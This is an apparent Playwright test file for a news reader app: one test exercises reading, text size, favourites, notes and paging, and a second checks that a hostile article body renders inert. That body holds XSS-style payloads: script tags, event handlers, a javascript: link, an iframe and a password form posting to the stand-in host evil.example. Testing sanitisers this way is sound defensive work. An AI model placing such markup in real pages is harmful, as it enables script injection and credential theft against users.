// The reader in Chromium: open an article from the home list, read, size the text, favourite,
// write a note, page through the list; and a hostile article body that must stay inert.

import type { Browser, Page } from 'playwright-core';

import { expect, test } from '../fixtures';
import {
  callEndpoint,
  clearFaults,
  entryKeysOf,
  expectedViolations,
  favouritesPage,
  inApp,
  loggedDeviceId,
  newAccount,
  newsOf,
  openSignedInPhone,
  screenshot,
  scrollTopOf,
  setFault,
  settled,
  type SignedInPhone,
  today,
  waitForLog,
} from '../harness';
import { pressKey, swipeIntoView, tap, typeInto, typeKeys } from '../hands';
import { closeArticle } from '../steps';
import { newsEntries, readerScreen } from '../screens';

/** A signed-in phone on the loaded home list. */
async function signedInHome(browser: Browser): Promise<SignedInPhone> {
  const phone = await openSignedInPhone(browser, await newAccount());
  await phone.page.getByTestId('news-list').waitFor({ state: 'visible', timeout: 20_000 });
  await newsEntries(phone.page).filter({ visible: true }).first().waitFor();
  return phone;
}

/** The list may hold copies that are not shown; a person taps the one on the screen. */
function entry(page: Page, key: string) {
  return page.getByTestId(`news-entry-${key}`).filter({ visible: true }).first();
}

/**
 * The locator may match no node or several. Counting it gives 0 for a read article, while waiting
 * on it needs first(), because Playwright's strict mode rejects a wait that matches more than one
 * node.
 */
function readMark(page: Page, key: string) {
  return page.getByTestId(`read-mark-${key}`).filter({ visible: true });
}

/**
 * The computed style resolves to pixels whatever unit the style was declared in, so callers can
 * compare with a string such as "26px".
 */
async function fontSizeOf(page: Page, testID: string): Promise<string> {
  return page.getByTestId(testID).evaluate((node) => getComputedStyle(node).fontSize);
}

const readerScrollTop = (page: Page) => scrollTopOf(page, 'reader-scroll');

/**
 * Serves as wait and assertion in one: a title that does not appear within 5 seconds fails the
 * test. The match is on a substring.
 */
async function waitForTitle(page: Page, title: string): Promise<void> {
  await page.getByTestId('reader-title').filter({ hasText: title }).waitFor({ timeout: 5_000 });
}

test('read an article from the home list, size its text, favourite it, note it and page through the list', async ({
  browser,
}) => {
  const phone = await signedInHome(browser);
  const { page, uuid } = phone;
  const keys = await entryKeysOf(newsEntries(page));
  const news = await newsOf(uuid);
  const byKey = new Map(news.map((item) => [item.newskey, item]));
  // An entry with neighbours on both sides and one more after them; the account is shared with the
  // journeys before this one, so take one that is neither a favourite nor noted yet.
  const index = keys.findIndex(
    (candidate, i) =>
      i >= 1 && i + 2 < keys.length && byKey.get(candidate)?.collect === 'N' && byKey.get(candidate)?.note === '',
  );
  expect(
    index > 0,
    `today has an entry that is not a favourite: ${JSON.stringify(news.map((item) => item.collect))}`,
  ).toBeTruthy();
  const key = keys[index];
  await readMark(page, key).first().waitFor();
  await screenshot(page, 'reader-home');

  // Open it: the read record goes out and the reader shows the item.
  await swipeIntoView(page, entry(page, key), { x: 200, y: 500 });
  await tap(page, entry(page, key));
  await readerScreen(page).waitFor({ state: 'visible' });
  await waitForTitle(page, byKey.get(key)!.title);
  await waitForLog(phone, (line) =>
    line.includes(`insert_newsread.asp?uuid=${loggedDeviceId(uuid)}&ct=F&news_key=${key}&ver=1.00`),
  );
  expect(phone.consoleLines.includes('ReadPage-initState()')).toBeTruthy();
  await settled(page);
  await screenshot(page, 'reader-article');
  const body = page.getByTestId('reader-body');
  expect((await body.locator('p').count()) > 0, 'the body is drawn as HTML').toBeTruthy();
  expect((await body.locator('img').count()) > 0, 'its inline picture is drawn').toBeTruthy();
  expect(await body.locator('a').first().getAttribute('target')).toBe('_blank');

  // Text size: the menu opens under its button with "中" highlighted; "大" is stored and applied.
  expect(await fontSizeOf(page, 'reader-title')).toBe('26px');
  await tap(page, page.getByRole('button', { name: '字級', exact: true }));
  await page.getByTestId('fontsize-choice-2').waitFor({ state: 'visible' });
  await settled(page);
  await screenshot(page, 'reader-menu');
  const button = (await page.getByTestId('reader-fontsize').boundingBox())!;
  const first = (await page.getByTestId('fontsize-choice-0').boundingBox())!;
  const second = (await page.getByTestId('fontsize-choice-1').boundingBox())!;
  expect(Math.round(first.y + first.height / 2 - (button.y + button.height / 2))).toBe(50);
  expect(Math.round(second.y - (first.y + first.height))).toBe(15);
  await tap(page, page.getByTestId('fontsize-choice-0'));
  await page.getByTestId('fontsize-choice-0').waitFor({ state: 'detached' });
  expect(await fontSizeOf(page, 'reader-title')).toBe('28px');
  expect(await page.evaluate(() => window.localStorage.getItem('fontSize'))).toBe('大');

  // Favourite and back again; the service keeps each.
  await tap(page, page.getByRole('button', { name: '最愛', exact: true, pressed: false }));
  await page.getByRole('button', { name: '最愛', exact: true, pressed: true }).waitFor({ timeout: 5_000 });
  const favourites = (await favouritesPage(uuid)).news;
  expect(
    favourites.some((item) => item.newskey === key),
    'the service holds the favourite',
  ).toBeTruthy();
  await screenshot(page, 'reader-favourite');
  await tap(page, page.getByRole('button', { name: '最愛', exact: true, pressed: true }));
  await page.getByRole('button', { name: '最愛', exact: true, pressed: false }).waitFor({ timeout: 5_000 });

  // A note: the editor takes the focus, its done key adds a line and nothing else, "儲存" saves.
  await tap(page, page.getByRole('button', { name: '筆記', exact: true }));
  const input = page.getByLabel('筆記內容', { exact: true });
  await input.waitFor({ state: 'visible' });
  await page.waitForFunction(() => document.activeElement?.getAttribute('data-testid') === 'note-input');
  await tap(page, page.getByRole('button', { name: '儲存' }));
  await page.getByTestId('loading-overlay-text').filter({ hasText: '筆記不可為空' }).waitFor();
  await typeInto(page, input, '第一行');
  await pressKey(page, 'Enter');
  await typeKeys(page, '第二行 & 更多');
  expect(await page.getByTestId('note-dialog').isVisible(), 'the done key does not close the editor').toBeTruthy();
  await screenshot(page, 'reader-note');
  await tap(page, page.getByRole('button', { name: '儲存' }));
  await page.getByTestId('note-dialog').waitFor({ state: 'detached', timeout: 5_000 });
  await page.getByTestId('reader-note-text').filter({ hasText: '第二行 & 更多' }).waitFor();
  const stored = (await newsOf(uuid)).find((item) => item.newskey === key);
  expect(stored?.note).toBe('第一行\n第二行 & 更多');
  await screenshot(page, 'reader-note-saved');

  // Next and previous: each is shown from its top, 500 ms after the tap.
  const next = keys[index + 1];
  await swipeIntoView(page, page.getByTestId('reader-next-row'), { x: 200, y: 600 });
  await screenshot(page, 'reader-neighbours');
  expect((await readerScrollTop(page)) > 0).toBeTruthy();
  await tap(page, page.getByTestId('reader-next-row'));
  await waitForTitle(page, byKey.get(key)!.title);
  await waitForTitle(page, byKey.get(next)!.title);
  expect(await readerScrollTop(page)).toBe(0);
  await waitForLog(phone, (line) => line.includes(`news_key=${next}&ver=1.00`));
  await swipeIntoView(page, page.getByTestId('reader-previous-row'), { x: 200, y: 600 });
  await tap(page, page.getByTestId('reader-previous-row'));
  await waitForTitle(page, byKey.get(key)!.title);
  expect(await readerScrollTop(page)).toBe(0);
  await page.getByTestId('reader-note-text').filter({ hasText: '第二行 & 更多' }).waitFor();

  // Back on the home list, the articles read have lost their unread mark.
  await closeArticle(page);
  await waitForLog(phone, (line) => line === 'dispose()');
  for (const read of [key, next]) {
    await swipeIntoView(page, entry(page, read), { x: 200, y: 500 });
    expect(await readMark(page, read).count(), `${read} shows as read`).toBe(0);
  }
  await swipeIntoView(page, entry(page, keys[index + 2]), { x: 200, y: 500 });
  expect((await readMark(page, keys[index + 2]).count()) > 0, 'an unread entry keeps its mark').toBeTruthy();
  await screenshot(page, 'reader-home-after');
  // The seeded paper has pictures that are missing on purpose: they show the default picture.
  const failed = phone.failedRequests.filter((line) => !/^404 .*\/images\/.*-missing\.jpg$/.test(line));
  let expected404s = phone.failedRequests.length - failed.length;
  const errors = phone.errors.filter((line) => {
    if (expected404s === 0 || !line.startsWith('Failed to load resource: the server responded with a status of 404')) {
      return true;
    }
    expected404s -= 1;
    return false;
  });
  expect({ errors, failed }).toEqual({ errors: [], failed: [] });
  await phone.context.close();
});

/**
 * Each script or handler writes its own word to window.__ran, so a failure names the piece that
 * ran. The style rule would hide the whole page if applied, and the last piece leaves its tags
 * unclosed.
 */
const HOSTILE = [
  '<h3>安全測試</h3><p id="safe">可讀的<strong>內文</strong> <a href="https://news.example/more">更多</a></p>',
  '<script>window.__ran = "script"</script>',
  '<img src="/images/none.png" onerror="window.__ran = \'onerror\'">',
  '<p onclick="window.__ran = \'onclick\'" style="background:url(https://evil.example/x.png);color:red">點我</p>',
  '<a id="js" href="javascript:window.__ran=\'link\'">腳本連結</a>',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<form action="https://evil.example/steal"><input name="pw"><button>送出</button></form>',
  '<link rel="stylesheet" href="https://evil.example/site.css"><style>* { display: none !important }</style>',
  '<svg><script>window.__ran = "svg"</script></svg><p>斷掉的<b>標記',
].join('');

test('an article body full of script, handlers, embeds and remote style renders inert', async ({ browser }) => {
  const phone = await signedInHome(browser);
  const { page, uuid } = phone;
  const reply = (await callEndpoint('getStoriesCat_dailynews.asp', { uuid, d: today() })) as {
    stories: { news: Record<string, string>[] }[];
  };
  const victim = reply.stories[0].news[0];
  victim.body = HOSTILE;
  // Chromium checks a handler attribute against the policy as soon as it is parsed, even in the
  // sanitiser's inert copy of the body: the policy refuses them there, and the sanitiser drops them.
  expectedViolations.push(/^Executing inline event handler violates .*script-src 'self'/);
  const remote: string[] = [];
  page.on('request', (request) => {
    if (request.url().includes('evil.example')) remote.push(request.url());
  });
  await setFault('getStoriesCat_dailynews.asp', { status: 200, body: JSON.stringify(reply) });
  try {
    await page.reload();
    await entry(page, victim.newskey).waitFor({ timeout: 20_000 });
    await tap(page, entry(page, victim.newskey));
    const body = page.getByTestId('reader-body');
    await body.getByText('安全測試').waitFor();
    await tap(page, body.getByText('點我'));
    await tap(page, body.locator('#js, a:has-text("腳本連結")').first());
    await settled(page);
    await screenshot(page, 'reader-hostile');
    expect(await page.evaluate(() => (window as unknown as { __ran?: string }).__ran)).toBe(undefined);
    for (const tag of ['script', 'iframe', 'form', 'input', 'link', 'style', 'svg']) {
      expect(await body.locator(tag).count(), `no ${tag} in the body`).toBe(0);
    }
    expect(await body.locator('[onclick], [onerror], [style]').count()).toBe(0);
    expect(await body.locator('a[href^="javascript"]').count()).toBe(0);
    expect(await body.getByText('可讀的').isVisible(), 'the article text still shows').toBeTruthy();
    expect(inApp(page), 'the app did not navigate away').toBe(true);
    expect(remote, 'nothing was fetched from the remote host').toEqual([]);
  } finally {
    await clearFaults();
  }
  await phone.context.close();
});
